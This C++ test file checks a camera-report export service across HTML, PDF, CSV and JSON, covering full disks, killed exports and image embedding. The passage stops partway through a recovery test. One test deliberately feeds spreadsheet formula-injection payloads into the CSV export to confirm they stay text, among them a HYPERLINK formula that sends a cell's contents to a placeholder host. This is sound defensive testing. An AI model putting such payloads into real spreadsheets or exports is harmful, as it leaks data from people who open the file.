// A small shoot exported in every format with stills grabbed by ffmpeg, checked with poppler,
// Python's HTML and CSV readers, a JSON parser and ffprobe; exports that fail on a full disk or under a
// file-size limit, exports killed at every step and the folders recovered, by the next export or by the
// program at its start, outside texts that a spreadsheet would run as formulas, and the words of a
// failed export.
#include "Services/Reports/ExportService.h"
#include "Services/Reports/ReportFolderRecovery.h"
#include "Services/Reports/ReportValueLines.h"
#include "Services/Reports/StagedReportSet.h"
#include "Support/FolderLock.h"
#include "Support/NativeFiles.h"
#include "Support/OwnerProcess.h"

#include "FileSizeLimit.h"
#include "Fixtures.h"
#include "GuiTestEnvironment.h"
#include "HtmlChecks.h"
#include "PdfChecks.h"
#include "ReportFixtures.h"
#include "ReportSetCuts.h"
#include "ScanSessionFixtures.h"
#include "ScanStoreHarness.h"
#include "TempDir.h"
#ifdef EXPORT_CHILD
#include "ExportChildRuns.h"
#endif

#include <QColor>
#include <QImage>

#include <algorithm>
#include <chrono>
#include <csignal>
#include <cstring>
#include <fstream>
#include <functional>
#include <map>
#include <sstream>
#include <thread>

#include <fcntl.h>
#include <spawn.h>
#include <sys/mount.h>
#include <sys/statvfs.h>
#include <sys/wait.h>
#include <unistd.h>

#include <gtest/gtest.h>
#include <nlohmann/json.hpp>

extern char** environ;

using namespace kb;
namespace fs = std::filesystem;

namespace {

// Fonts for the PDFs need a GUI application (the offscreen platform is enough). It is made and destroyed
// inside main: one never destroyed keeps the font configuration it loaded, which LeakSanitizer reports.
const auto* const kGui = testing::AddGlobalTestEnvironment(new kbtest::GuiApplication);

// Exports note their report folders in the user's data folder until they end: a folder of the test's.
class ExportEndToEndTest : public ::testing::Test {
protected:
    kbtest::TempDir home;
    kbtest::DataFolder data{home / "data"};
};

// Three stills in one ffmpeg run, named like the still cache names them (base-1.jpg ...).
std::vector<std::string> grabStills(const fs::path& clip, const fs::path& folder, const std::string& base) {
    fs::create_directories(folder);
    EXPECT_EQ(kbtest::runProgram({"ffmpeg", "-nostdin", "-loglevel", "error", "-y", "-i", clip.string(),
                                  "-vf", "fps=2", "-frames:v", "3", (folder / (base + "-%d.jpg")).string()}),
              0);
    std::vector<std::string> stills;
    for (int i = 1; i <= 3; ++i)
        stills.push_back((folder / (base + "-" + std::to_string(i) + ".jpg")).string());
    return stills;
}

// What poppler's stderr says while reading or rendering a PDF; empty for a sound file.
std::string popplerComplaints(const std::vector<std::string>& command) {
    std::string script = "\"$@\" 2>&1 >/dev/null", complaints;
    std::vector<std::string> argv{"sh", "-c", script, "sh"};
    argv.insert(argv.end(), command.begin(), command.end());
    EXPECT_EQ(kbtest::runProgram(argv, &complaints), 0) << command.front();
    return complaints;
}

struct ListedImage {
    int width = 0, height = 0;
    std::string color, encoding;
};

// The images `pdfimages -list` names (type "image"), in its order.
std::vector<ListedImage> listedImages(const fs::path& pdf) {
    std::string list;
    EXPECT_EQ(kbtest::runProgram({"pdfimages", "-list", pdf.string()}, &list), 0);
    std::istringstream lines(list);
    std::vector<ListedImage> images;
    for (std::string line; std::getline(lines, line);) {
        std::istringstream fields(line);
        std::string page, number, type, color, components, bits, encoding;
        ListedImage image;
        if (fields >> page >> number >> type >> image.width >> image.height >> image.color >> components >>
                bits >> image.encoding &&
            type == "image")
            images.push_back(image);
    }
    return images;
}

// How many pixels of the rendered pages are within 12 levels of each colour.
std::map<QRgb, int> renderedColorCounts(const fs::path& pdf, const fs::path& folder,
                                        const std::vector<QColor>& colors) {
    fs::create_directories(folder);
    EXPECT_EQ(popplerComplaints({"pdftoppm", "-r", "36", "-png", pdf.string(), (folder / "page").string()}),
              "");
    std::map<QRgb, int> counts;
    for (const auto& entry : fs::directory_iterator(folder)) {
        const QImage page(QString::fromStdString(entry.path().string()));
        EXPECT_FALSE(page.isNull());
        for (int y = 0; y < page.height(); ++y)
            for (int x = 0; x < page.width(); ++x) {
                const QColor p = page.pixelColor(x, y);
                for (const QColor& c : colors)
                    if (std::abs(p.red() - c.red()) <= 12 && std::abs(p.green() - c.green()) <= 12 &&
                        std::abs(p.blue() - c.blue()) <= 12)
                        ++counts[c.rgb()];
            }
    }
    return counts;
}

// The stills an HTML report names, sorted.
std::vector<std::string> stillsNamedBy(const fs::path& html) {
    std::vector<std::string> out;
    const auto parsed = kbtest::parseHtml(html);
    EXPECT_TRUE(parsed);
    if (parsed)
        for (const std::string& src : kbtest::imageSources(*parsed))
            if (src.starts_with("stills/"))
                out.push_back(src.substr(7));
    std::sort(out.begin(), out.end());
    out.erase(std::unique(out.begin(), out.end()), out.end());
    return out;
}

// A small shoot scanned twice: the second scan of the same card (new clip ids, so other still names)
// has one clip more. Stills are grabbed small, so every report file outweighs every still.
struct TwoScans {
    ProductionInfo production;
    CameraReport earlier, later;
    std::string title;

    explicit TwoScans(const fs::path& dir) : earlier(kbtest::makeReport({})), later(kbtest::makeReport({})) {
        const fs::path media =
            kbtest::makeClip(dir / "media" / "A001C001.mov", {"-c:v", "libx264", "-pix_fmt", "yuv420p"}, 1.5,
                             "160x90", 24, false);
        production.reportName = "Tag 3 \u2013 \u00DCber";
        production.logoPath = (dir / "logo.png").string();
        EXPECT_EQ(kbtest::runProgram({"ffmpeg", "-nostdin", "-loglevel", "error", "-y", "-f", "lavfi", "-i",
                                      "color=c=orange:s=64x64", "-frames:v", "1", *production.logoPath}),
                  0);
        std::vector<ClipMetadata> clips;
        for (int i = 1; i <= 3; ++i) {
            const std::string name = "A001C00" + std::to_string(i);
            clips.push_back(kbtest::videoClip(name + ".mov"));
            clips.back().thumbnailPaths = grabStills(media, dir / "cache" / name, name);
        }
        earlier = kbtest::makeReport({clips[0], clips[1]}, production);
        for (auto& clip : clips)
            clip.id = Uuid::random();
        later = kbtest::makeReport(clips, production);
        title = ExportService::sanitized(earlier.displayTitle());
    }
};

const std::set<ExportFormat> kAllFormats{ExportFormat::html, ExportFormat::pdf, ExportFormat::csv,
                                         ExportFormat::json};

// A tmpfs of `bytes` on `folder` while it lives: a file system that really fills up.
class SmallFileSystem {
public:
    SmallFileSystem(const fs::path& folder, std::size_t bytes) : folder_(folder) {
        fs::create_directories(folder);
        const std::string options = "size=" + std::to_string(bytes);
        mounted_ = ::mount("tmpfs", folder.c_str(), "tmpfs", 0, options.c_str()) == 0;
    }
    ~SmallFileSystem() {
        if (mounted_)
            ::umount2(folder_.c_str(), MNT_DETACH);
    }
    bool mounted() const { return mounted_; }
    std::uintmax_t available() const {
        struct statvfs st {};
        return ::statvfs(folder_.c_str(), &st) == 0 ? std::uintmax_t(st.f_bavail) * st.f_frsize : 0;
    }

private:
    fs::path folder_;
    bool mounted_ = false;
};

// An export that must fail: its message names `file` at its final place and ends with the system's
// `reason`.
void expectFailureNaming(const std::function<void()>& failingExport, const fs::path& file,
                         const std::string& reason) {
    std::string message;
    try {
        failingExport();
    } catch (const std::exception& error) {
        message = error.what();
    }
    EXPECT_TRUE(message.starts_with("Could not write " + NativeFiles::displayName(file))) << message;
    EXPECT_TRUE(message.ends_with(": " + reason)) << message;
}

} // namespace

// A full disk at each file an export writes: the error names that file and the system's reason, and
// the earlier set (reports, stills, logo, contact sheet) stays byte for byte with no temporary left.
// Put in place whole at last, the stills folder holds exactly the stills the pages name.
TEST_F(ExportEndToEndTest, FullDiskAtEachFileKeepsTheEarlierSet) {
    if (auto tool = kbtest::missingTool({"ffmpeg", "python3", "pdfinfo"}))
        GTEST_SKIP() << *tool << " missing";
    kbtest::TempDir dir;
    kbtest::TemporaryFolder temporary(dir / "tmp");
    const TwoScans scans(dir.path());
    const ExportService service;
    service.exportReport(scans.earlier, kAllFormats, dir / "out");
    service.exportContactSheet(scans.earlier, dir / "out");
    const fs::path folder = dir / "out" / scans.title;
    const auto before = kbtest::folderSnapshot(dir / "out");

    // What the later set's files weigh, from the same export into another folder.
    service.exportReport(scans.later, kAllFormats, dir / "dry");
    service.exportContactSheet(scans.later, dir / "dry");
    const fs::path dry = dir / "dry" / scans.title;
    const auto size = [&](const fs::path& name) { return rlim_t(fs::file_size(dry / name)); };
    rlim_t smallestStill = RLIM_INFINITY, largestStill = 0;
    for (const auto& entry : fs::directory_iterator(dry / "stills")) {
        smallestStill = std::min<rlim_t>(smallestStill, entry.file_size());
        largestStill = std::max<rlim_t>(largestStill, entry.file_size());
    }
    const rlim_t logo = size(ReportLines::reportLogoName(*scans.production.logoPath));
    const std::string& title = scans.title;

    struct Case {
        const char* name;
        std::set<ExportFormat> formats;
        bool contactSheet;
        std::string failing; // the first file of the export that does not fit under the limit
        rlim_t limit;
    };
    const std::set<ExportFormat> data{ExportFormat::csv, ExportFormat::json};
    const Case cases[] = {
        {"a still", kAllFormats, false, "stills/", smallestStill - 1},
        {"HTML", kAllFormats, false, title + ".html", std::max(largestStill, logo)},
        {"PDF", kAllFormats, false, title + ".pdf", std::max({largestStill, logo, size(title + ".html")})},
        {"CSV", data, false, title + ".csv", size(title + ".csv") - 1},
        {"JSON", data, false, title + ".json", size(title + ".csv")},
        {"contact sheet", {}, true, title + " Contact Sheet.pdf", largestStill},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.name);
        if (c.failing != "stills/") {
            ASSERT_GT(size(c.failing), c.limit);
        }
        expectFailureNaming(
            [&] {
                kbtest::FileSizeLimit limit(c.limit);
                if (c.contactSheet)
                    service.exportContactSheet(scans.later, dir / "out");
                else
                    service.exportReport(scans.later, c.formats, dir / "out");
            },
            folder / c.failing, "File too large");
        EXPECT_EQ(kbtest::folderSnapshot(dir / "out"), before);
        EXPECT_TRUE(fs::is_empty(dir / "tmp"));
    }

    const auto files = service.exportReport(scans.later, kAllFormats, dir / "out");
    ASSERT_EQ(files.size(), 4u);
    EXPECT_EQ(kbtest::folderNames(folder / "stills"), stillsNamedBy(files[0]));
    EXPECT_EQ(kbtest::folderNames(folder / "stills"), kbtest::folderNames(dry / "stills"));
    EXPECT_EQ(kbtest::folderNames(folder / "stills").size(), 9u);
    const fs::path sheet = service.exportContactSheet(scans.later, dir / "out");
    EXPECT_EQ(kbtest::pdfInfo(files[1]).title, scans.production.reportName);
    EXPECT_EQ(kbtest::pdfInfo(sheet).title, scans.production.reportName + " Contact Sheet");
}

// The same on a file system that really fills up (a small tmpfs; mounting one needs root): "No space
// left on device" for the still or the PDF that did not fit, and the earlier set as it was.
TEST_F(ExportEndToEndTest, FullFileSystemKeepsTheEarlierSet) {
    if (auto tool = kbtest::missingTool({"ffmpeg", "python3"}))
        GTEST_SKIP() << *tool << " missing";
    if (::geteuid() != 0)
        GTEST_SKIP() << "mounting a small file system needs root";
    kbtest::TempDir dir;
    kbtest::TemporaryFolder temporary(dir / "tmp");
    const TwoScans scans(dir.path());
    const ExportService service;
    SmallFileSystem disk(dir / "disk", 4 << 20);
    if (!disk.mounted())
        GTEST_SKIP() << "tmpfs cannot be mounted here";
    service.exportReport(scans.earlier, kAllFormats, dir / "disk");
    const fs::path folder = dir / "disk" / scans.title;
    const auto before = kbtest::folderSnapshot(folder);

    // Room for the later set's stills and logo (in whole pages), but not for its PDF.
    service.exportReport(scans.later, {ExportFormat::pdf}, dir / "dry");
    std::uintmax_t assets = 0;
    for (const auto& entry : fs::recursive_directory_iterator(dir / "dry" / scans.title))
        if (entry.is_regular_file() && entry.path().extension() != ".pdf")
            assets += (entry.file_size() + 4095) / 4096 * 4096;
    const std::uintmax_t pdf = fs::file_size(dir / "dry" / scans.title / (scans.title + ".pdf"));
    ASSERT_GT(pdf, 2 * 4096u);

    struct Case {
        const char* name;
        std::set<ExportFormat> formats;
        fs::path failing;
        std::uintmax_t room;
    };
    // With no room at all, not even the export's staging fits into the report folder.
    for (const Case& c :
         {Case{"no room", kAllFormats, folder, 0},
          Case{"room for the stills", {ExportFormat::pdf}, folder / (scans.title + ".pdf"), assets + 4096}}) {
        SCOPED_TRACE(c.name);
        {
            std::ofstream filler(dir / "disk" / "filler", std::ios::binary);
            filler << std::string(disk.available() - c.room, '\0');
        }
        expectFailureNaming([&] { service.exportReport(scans.later, c.formats, dir / "disk"); }, c.failing,
                            "No space left on device");
        EXPECT_EQ(kbtest::folderSnapshot(folder), before);
        EXPECT_EQ(kbtest::folderNames(dir / "disk"), (std::vector<std::string>{scans.title, "filler"}));
        fs::remove(dir / "disk" / "filler");
    }
    const auto files = service.exportReport(scans.later, kAllFormats, dir / "disk");
    EXPECT_EQ(kbtest::folderNames(folder / "stills"), stillsNamedBy(files[0]));
}

// Outside texts that a spreadsheet would run as formulas (a clip name with a HYPERLINK, camera, reel and
// slate texts beginning with = + - @, a tab or a return, also behind blanks a spreadsheet may trim:
// spaces, no-break and other Unicode spaces, zero-width ones): Python's csv module reads every one of
// them back from the CSV as text behind a quote mark, and no other cell gets one (the numbers the report
// formats itself, a negative one included, and a blank before a digit stay as they are). The JSON keeps
// the exact texts, the HTML and the PDF show them unchanged, and LibreOffice, where it is installed,
// evaluates none of them, whether or not it trims spaces.
TEST_F(ExportEndToEndTest, FormulaTextsStayTextInTheCSV) {
    if (auto tool = kbtest::missingTool({"python3", "pdftotext"}))
        GTEST_SKIP() << *tool << " missing";
    kbtest::TempDir dir;
    const std::string hyperlink = "=HYPERLINK(\"http://example.invalid/?\"&A2;\"open\").mov";
    struct Hostile {
        std::string name;
        void (*set)(ClipMetadata&);
    };
    const Hostile clips[] = {
        {hyperlink, [](ClipMetadata& c) { c.camera.manufacturer = "=1+1"; }},
        {"+A001C002.mov", [](ClipMetadata& c) { c.reelName = "-A002"; }},
        {"-A001C003.mov", [](ClipMetadata& c) { c.lens.model = "@SUM(1;2)"; }},
        {"@A001C004.mov", [](ClipMetadata& c) { c.recording.iso = "\t=2+2"; }},
        {"\tA001C005.mov", [](ClipMetadata& c) { c.camera.serialNumber = "\r=3+3"; }},
        {"A001C006.mov",
         [](ClipMetadata& c) {
             c.timecodeInfo = ClipTimecode{};
             c.timecodeInfo->fps = -25; // a number the report formats: it stays a number
             c.audioChannels = 2;
         }},
        {" =x.mov", [](ClipMetadata& c) { c.reelName = " =reel"; }},
        {"\u00A0+A001C008.mov", [](ClipMetadata& c) { c.camera.manufacturer = " =sp"; }},
        {"\u2003@A001C009.mov", [](ClipMetadata& c) { c.lens.model = "\u200B-x"; }},
        {"A001C010.mov",
         [](ClipMetadata& c) {
             c.camera.serialNumber = "\u3000\u00A0 =1+1";
             c.recording.iso = " 800"; // a blank before a digit: nothing to run
         }},
    };
    std::vector<ClipMetadata> list;
    for (const Hostile& h : clips) {
        list.push_back(kbtest::videoClip(h.name));
        h.set(list.back());
    }
    ProductionInfo production;
    production.reportName = "Formulas";
    const auto files =
        ExportService().exportReport(kbtest::makeReport(list, production), kAllFormats, dir / "out");
    ASSERT_EQ(files.size(), 4u);

    // Each CSV cell against the JSON's exact text of the same clip and field.
    static const char* script = R"(
import csv, json, sys, unicodedata
rows = list(csv.reader(open(sys.argv[1], newline='', encoding='utf-8')))
def trimmed(t):  # without what a spreadsheet may trim in front: blanks, control and invisible characters
    while t and unicodedata.category(t[0]) in ('Zs', 'Zl', 'Zp', 'Cc', 'Cf'):
        t = t[1:]
    return t
doc = json.load(open(sys.argv[2], encoding='utf-8'))
numbers = set(sys.argv[3].split(','))
def plain_number(t):
    t = t[1:] if t[:1] in '+-' else t
    whole, _, part = t.partition('.')
    return whole.isdigit() and (part.isdigit() or not _)
wrong, guarded = [], 0
ids = [f['id'] for f in doc['fields']]
for row, clip in zip(rows[1:], doc['clips']):
    for cell, field in zip(row, ids):
        text = clip['values'][field]
        formula = (text[:1] in ('\t', '\r') or trimmed(text)[:1] in ('=', '+', '-', '@')) and \
            not (field in numbers and plain_number(text))
        guarded += formula
        if cell != ("'" + text if formula else text):
            wrong.append([field, text, cell])
print(json.dumps({'rows': len(rows), 'columns': len(ids), 'wrong': wrong, 'guarded': guarded,
                  'names': [clip['values']['fileName'] for clip in doc['clips']],
                  'fps': [r[ids.index('timecodeFPS')] for r in rows[1:]]}))
)";
    std::string out;
    ASSERT_EQ(kbtest::runProgram({"python3", "-c", script, files[2].string(), files[3].string(),
                                  "videoResolution,videoAspect,videoDesqueeze,videoFrameRate,videoDuration,"
                                  "timecodeFPS,audioChannels,fileSize,fileCreated,fileModified"},
                                 &out),
              0);
    const auto checked = nlohmann::json::parse(out);
    EXPECT_EQ(checked["rows"], list.size() + 1);
    EXPECT_EQ(checked["columns"], metadataDisplayFieldCount);
    EXPECT_TRUE(checked["wrong"].empty()) << checked["wrong"].dump();
    // Eight hostile names and nine hostile camera, reel, lens and ISO texts; nothing else.
    EXPECT_EQ(checked["guarded"], 17);
    EXPECT_EQ(checked["names"][0], hyperlink);
    EXPECT_EQ(checked["fps"][5], "-25");

    const auto html = kbtest::parseHtml(files[0]);
    ASSERT_TRUE(html);
    const auto shown = [&](const std::string& start) {
        return std::any_of((*html)["texts"].begin(), (*html)["texts"].end(), [&](const auto& text) {
            return text.template get<std::string>().starts_with(start);
        });
    };
    EXPECT_TRUE(shown("+A001C002"));
    EXPECT_TRUE(shown("-A002 - 1 clip - "));
    EXPECT_TRUE(shown("=1+1"));
    EXPECT_NE(kbtest::pdfText(files[1]).find("-A002 - 1 clip - "), std::string::npos);

    if (!kbtest::haveTool("soffice"))
        return; // LibreOffice is not part of the build's dependencies
    // Imported with formula evaluation on, with and without trimming spaces, and saved again as CSV:
    // every guarded cell, and every cell that would begin with a sign once trimmed, is still its text.
    static const char* compare = R"(
import csv, json, sys, unicodedata
ours = list(csv.reader(open(sys.argv[1], newline='', encoding='utf-8')))
theirs = list(csv.reader(open(sys.argv[2], newline='', encoding='utf-8')))
def trimmed(t):
    while t and unicodedata.category(t[0]) in ('Zs', 'Zl', 'Zp', 'Cc', 'Cf'):
        t = t[1:]
    return t
guarded = [(r, c) for r, row in enumerate(ours) for c, cell in enumerate(row) if cell.startswith("'")]
signed = [(r, c) for r, row in enumerate(ours) for c, cell in enumerate(row)
          if trimmed(cell)[:1] in ('=', '+', '-', '@')]
same = lambda a, b: a.replace('\r', '\n') == b.replace('\r', '\n')  # it saves a return as a line feed
print(json.dumps({'guarded': len(guarded), 'changed': [[ours[r][c], theirs[r][c]] for r, c in guarded + signed
                                                       if not same(theirs[r][c], ours[r][c])]}))
)";
    for (const char* trim : {"false", "true"}) {
        SCOPED_TRACE(std::string("trimming spaces: ") + trim);
        const fs::path converted = dir / (std::string("converted-") + trim);
        ASSERT_EQ(
            kbtest::runProgram(
                {"soffice", "-env:UserInstallation=file://" + (dir / "profile").string(), "--headless",
                 std::string("--infilter=CSV:44,34,76,1,,0,false,true,false,false,") + trim + ",-1,true",
                 "--convert-to", "csv", "--outdir", converted.string(), files[2].string()}),
            0);
        const std::vector<fs::path> saved(fs::directory_iterator(converted), fs::directory_iterator{});
        ASSERT_EQ(saved.size(), 1u);
        std::string comparison;
        ASSERT_EQ(
            kbtest::runProgram({"python3", "-c", compare, files[2].string(), saved[0].string()}, &comparison),
            0);
        const auto evaluated = nlohmann::json::parse(comparison);
        EXPECT_EQ(evaluated["guarded"], 17);
        EXPECT_TRUE(evaluated["changed"].empty()) << evaluated["changed"].dump();
    }
}

// The stills' JPEG copies go into both PDFs byte for byte, and so does a grey JPEG logo; a JPEG logo
// the PDF cannot carry as it is (bytes after its end marker) is drawn decoded, as before.
TEST_F(ExportEndToEndTest, PDFsCarryTheStillCopiesAsTheyAre) {
    if (auto tool = kbtest::missingTool({"pdfinfo", "pdfimages", "pdftoppm"}))
        GTEST_SKIP() << *tool << " missing";
    kbtest::TempDir dir;
    fs::create_directories(dir / "cache");
    std::vector<ClipMetadata> clips;
    std::vector<QColor> colors;
    for (int i = 0; i < 2; ++i) {
        ClipMetadata clip = kbtest::videoClip("A001C00" + std::to_string(i + 1) + ".mov");
        for (int k = 0; k < 3; ++k) {
            QImage still(320, 180, QImage::Format_RGB32);
            colors.push_back(QColor::fromHsv((i * 3 + k) * 55, 220, 210));
            still.fill(colors.back());
            clip.thumbnailPaths.push_back(
                (dir / "cache" / (std::to_string(i) + "-" + std::to_string(k) + ".jpg")).string());
            ASSERT_TRUE(still.save(QString::fromStdString(clip.thumbnailPaths.back()), "jpeg", 90));
        }
        clips.push_back(clip);
    }
    colors.push_back({}); // the logo's

    struct Case {
        const char* name;
        QColor logo;
        std::string trailer; // appended to the logo's JPEG
        bool carried;
    };
    for (const Case& c : {Case{"grey logo", QColor(200, 200, 200), "", true},
                          Case{"logo with trailing bytes", QColor(20, 40, 230), "trailing bytes", false}}) {
        SCOPED_TRACE(c.name);
        ProductionInfo production;
        production.reportName = "Bytes";
        production.logoPath = (dir / "logo.jpg").string();
        QImage logo(64, 64, c.carried ? QImage::Format_Grayscale8 : QImage::Format_RGB32);
        logo.fill(c.logo);
        ASSERT_TRUE(logo.save(QString::fromStdString(*production.logoPath), "jpeg", 90));
        const std::string logoBytes = kbtest::readFile(*production.logoPath) + c.trailer;
        kbtest::writeFile(*production.logoPath, logoBytes);
        colors.back() = c.logo;
        const CameraReport report = kbtest::makeReport(clips, production);

        const ExportService service;
        fs::remove_all(dir / "out");
        const auto files = service.exportReport(report, {ExportFormat::pdf}, dir / "out");
        ASSERT_EQ(files.size(), 1u);
        const fs::path sheet = service.exportContactSheet(report, dir / "out");
        const fs::path stills = dir / "out" / "Bytes" / "stills";

        for (const fs::path& pdf : {files[0], sheet}) {
            SCOPED_TRACE(pdf.filename().string());
            EXPECT_EQ(popplerComplaints({"pdfinfo", pdf.string()}), "");
            EXPECT_EQ(kbtest::xrefProblems(pdf), "");
            // Every still and the logo in its colours: a wrong colour space or size would show here.
            // The sheet shows each clip's first still only.
            fs::remove_all(dir / "pages");
            auto counts = renderedColorCounts(pdf, dir / "pages", colors);
            for (size_t i = 0; i < colors.size(); ++i) {
                if (pdf != sheet || i % 3 == 0 || i == colors.size() - 1) {
                    EXPECT_GT(counts[colors[i].rgb()], 100) << i;
                }
            }
        }

        // The report: six stills as DCT streams of the copies' own sizes and bytes, and the logo.
        const auto images = listedImages(files[0]);
        ASSERT_EQ(images.size(), 7u);
        for (const ListedImage& image : images)
            EXPECT_EQ(image.encoding, "jpeg");
        EXPECT_EQ(images.front().color, c.carried ? "gray" : "rgb");
        std::vector<std::string> copies;
        for (const ClipMetadata& clip : clips)
            for (const std::string& still : clip.thumbnailPaths) {
                const fs::path copy = stills / ReportLines::reportStillName(clip, still);
                copies.push_back(kbtest::readFile(copy));
                const QImage decoded(QString::fromStdString(copy.string()));
                const bool listed = std::any_of(images.begin(), images.end(), [&](const ListedImage& image) {
                    return image.width == decoded.width() && image.height == decoded.height();
                });
                EXPECT_TRUE(listed) << copy;
            }
        copies.push_back(logoBytes);
        fs::remove_all(dir / "extracted");
        fs::create_directories(dir / "extracted");
        ASSERT_EQ(
            kbtest::runProgram({"pdfimages", "-j", files[0].string(), (dir / "extracted" / "im").string()}),
            0);
        std::vector<std::string> extracted;
        for (const auto& entry : fs::directory_iterator(dir / "extracted"))
            extracted.push_back(kbtest::readFile(entry.path()));
        for (size_t i = 0; i < copies.size(); ++i)
            EXPECT_EQ(std::find(extracted.begin(), extracted.end(), copies[i]) != extracted.end(),
                      i < 6 || c.carried)
                << "image " << i;
        EXPECT_EQ(listedImages(sheet).size(), 2u + 1u);
    }
}

TEST_F(ExportEndToEndTest, EveryFormatWithRealStills) {
    for (const char* tool : {"ffmpeg", "ffprobe", "pdfinfo", "pdftotext", "pdfimages", "python3"})
        if (!kbtest::haveTool(tool))
            GTEST_SKIP() << tool << " missing";
    kbtest::TempDir dir;
    const fs::path media =
        kbtest::makeClip(dir / "media" / "A001C001.mov", {"-c:v", "libx264", "-pix_fmt", "yuv420p"}, 1.5,
                         "640x360", 24, false);

    // The same clip name on two cards, with stills of the same names in two cache folders.
    ClipMetadata a = kbtest::videoClip("A001C001.mov", "CARD_A");
    a.thumbnailPaths = grabStills(media, dir / "cache" / "a", "A001C001");
    ClipMetadata b = kbtest::videoClip("A001C001.mov", "CARD_B");
    fs::create_directories(dir / "cache" / "b");
    for (const auto& still : a.thumbnailPaths) {
        b.thumbnailPaths.push_back((dir / "cache" / "b" / fs::path(still).filename()).string());
        fs::copy_file(still, b.thumbnailPaths.back());
    }
    b.colorInfo.signalType = VideoSignalType::log;
    b.desqueezeFactor = 2.0;
    ClipMetadata sound = kbtest::videoClip("Sound <1>.wav", "CARD_A");
    sound.width.reset();
    sound.height.reset();
    sound.audioChannels = 2;

    ProductionInfo production;
    production.reportName = "Day 2 / Unit \"B\"";
    production.project = "Kestrel & Co";
    production.logoPath = (dir / "logo.png").string();
    ASSERT_EQ(kbtest::runProgram({"ffmpeg", "-nostdin", "-loglevel", "error", "-y", "-f", "lavfi", "-i",
                                  "color=c=orange:s=64x64", "-frames:v", "1", *production.logoPath}),
              0);
    CameraReport report = kbtest::makeReport({a, b, sound}, production,
                                             {ScanErrorItem{Uuid::random(), "/media/x.mov", "unreadable"}});

    const ExportService service;
    const auto files = service.exportReport(
        report, {ExportFormat::html, ExportFormat::pdf, ExportFormat::csv, ExportFormat::json}, dir / "out");
    const fs::path sheet = service.exportContactSheet(report, dir / "out");
    const fs::path folder = dir / "out" / "Day 2 - Unit -B";
    ASSERT_EQ(files.size(), 4u);
    EXPECT_EQ(files[0], folder / "Day 2 - Unit -B.html");
    EXPECT_EQ(sheet, folder / "Day 2 - Unit -B Contact Sheet.pdf");

    // Six still copies, none shared between the cards, each a fitted JPEG.
    std::vector<fs::path> copies(fs::directory_iterator(folder / "stills"), fs::directory_iterator());
    EXPECT_EQ(copies.size(), 6u);
    std::string probe;
    ASSERT_EQ(kbtest::runProgram(
                  {"ffprobe", "-v", "error", "-select_streams", "v:0", "-show_entries",
                   "stream=codec_name,width,height", "-of", "csv=p=0",
                   (folder / "stills" / ReportLines::reportStillName(b, b.thumbnailPaths[0])).string()},
                  &probe),
              0);
    EXPECT_EQ(probe, "mjpeg,640,180\n"); // desqueezed 2x, then fitted

    // HTML: balanced tags, escaped texts, and every image it names exists beside it.
    const auto html = kbtest::parseHtml(files[0]);
    ASSERT_TRUE(html);
    EXPECT_TRUE((*html)["balanced"].get<bool>());
    const auto images = kbtest::imageSources(*html);
    for (const std::string& path : images)
        EXPECT_TRUE(fs::exists(folder / path)) << path;
    EXPECT_EQ(images.size(), 1u + 3u + 3u);
    bool titleSeen = false;
    for (const auto& text : (*html)["texts"])
        titleSeen = titleSeen || text == "Day 2 / Unit \"B\"";
    EXPECT_TRUE(titleSeen);

    // PDF camera report and contact sheet.
    const auto info = kbtest::pdfInfo(files[1]);
    EXPECT_GE(info.pages, 1);
    EXPECT_EQ(info.pageSize.substr(0, 13), "595 x 842 pts");
    const std::string text = kbtest::pdfText(files[1]);
    for (const char* expected : {"Day 2 / Unit \"B\"", "A001C001", "Sound <1>", "/media/x.mov: unreadable",
                                 "CARD_B - 1 clip - ", "CARD_A - 2 clips - "})
        EXPECT_NE(text.find(expected), std::string::npos) << expected;
    std::string list;
    kbtest::runProgram({"pdfimages", "-list", files[1].string()}, &list);
    EXPECT_EQ(std::count(list.begin(), list.end(), '\n'), 2 + 6 + 1); // six stills and the logo, once each
    EXPECT_EQ(info.title, "Day 2 / Unit \"B\"");
    EXPECT_EQ(kbtest::pdfInfo(sheet).pages, 1);
    EXPECT_EQ(kbtest::pdfInfo(sheet).title, "Day 2 / Unit \"B\" Contact Sheet");
    EXPECT_NE(kbtest::pdfText(sheet).find("Project: Kestrel & Co"), std::string::npos);

    // CSV read back by Python, JSON by a parser.
    std::string rows;
    ASSERT_EQ(
        kbtest::runProgram({"python3", "-c",
                            "import csv,sys\nprint(len(list(csv.reader(open(sys.argv[1], newline='')))))",
                            files[2].string()},
                           &rows),
        0);
    EXPECT_EQ(rows, "4\n");
    const auto json = nlohmann::json::parse(kbtest::readFile(files[3]));
    EXPECT_EQ(json["clips"].size(), 3u);
    EXPECT_EQ(json["production"]["reportName"], production.reportName);
}

#ifdef EXPORT_CHILD
using namespace kbtest::exportchild;

// A later export killed after each step in turn (the stand-in, a process of its own), then the folder
// recovered as by the next export: the folder holds the earlier set or, once the journal is closed, the
// new one, byte for byte, with the user's files and no staging left. Where the recovery has the most to
// undo (every change made, the journal not yet closed) each recovery is killed after its first step
// until one runs to its end, so that every state a killed recovery leaves is recovered from; the
// in-process test of the staged set does so after every step.
TEST_F(ExportEndToEndTest, KilledAtAnyStepTheFolderComesBackWhole) {
    kbtest::TempDir dir;
    const fs::path stills = shootStills(dir / "stills");
    const fs::path earlier = earlierSet(dir / "earlier", stills, dir.path());
    const Snapshot before = kbtest::folderSnapshot(earlier);
    const fs::path out = dir / "out", folder = out / "Shoot", set = dir / "set";
    const auto startFromEarlier = [&] {
        fs::remove_all(out);
        fs::create_directories(out);
        fs::copy(earlier, folder, fs::copy_options::recursive);
    };

    startFromEarlier();
    const ChildRun whole = runChild(
        {"report", out.string(), stills.string(), "later", "0", "kill", set.string()}, dir / "run.txt");
    ASSERT_TRUE(whole.exitedWith(0)) << whole.failure;
    const Snapshot after = withSetInPlace(before, set);
    ASSERT_EQ(kbtest::folderSnapshot(folder), after);
    const long closed = kbtest::stepNumber(whole.steps, "closed");
    ASSERT_GT(closed, 0) << ::testing::PrintToString(whole.steps);
    // Noted first, before anything is made in the folder, and only once: the note stays until the end.
    EXPECT_EQ(kbtest::stepNumber(whole.steps, "noted"), 1);
    EXPECT_EQ(std::count(whole.steps.begin(), whole.steps.end(), "noted"), 1);

    for (long at = 1; at <= long(whole.steps.size()); ++at) {
        SCOPED_TRACE("killed after " + std::to_string(at) + " " + whole.steps[at - 1]);
        startFromEarlier();
        fs::remove_all(set);
        const ChildRun cut = runChild(
            {"report", out.string(), stills.string(), "later", std::to_string(at), "kill", set.string()},
            dir / "run.txt");
        ASSERT_TRUE(cut.killed()) << cut.status;
        std::vector<std::string> recover{"recover", folder.string()};
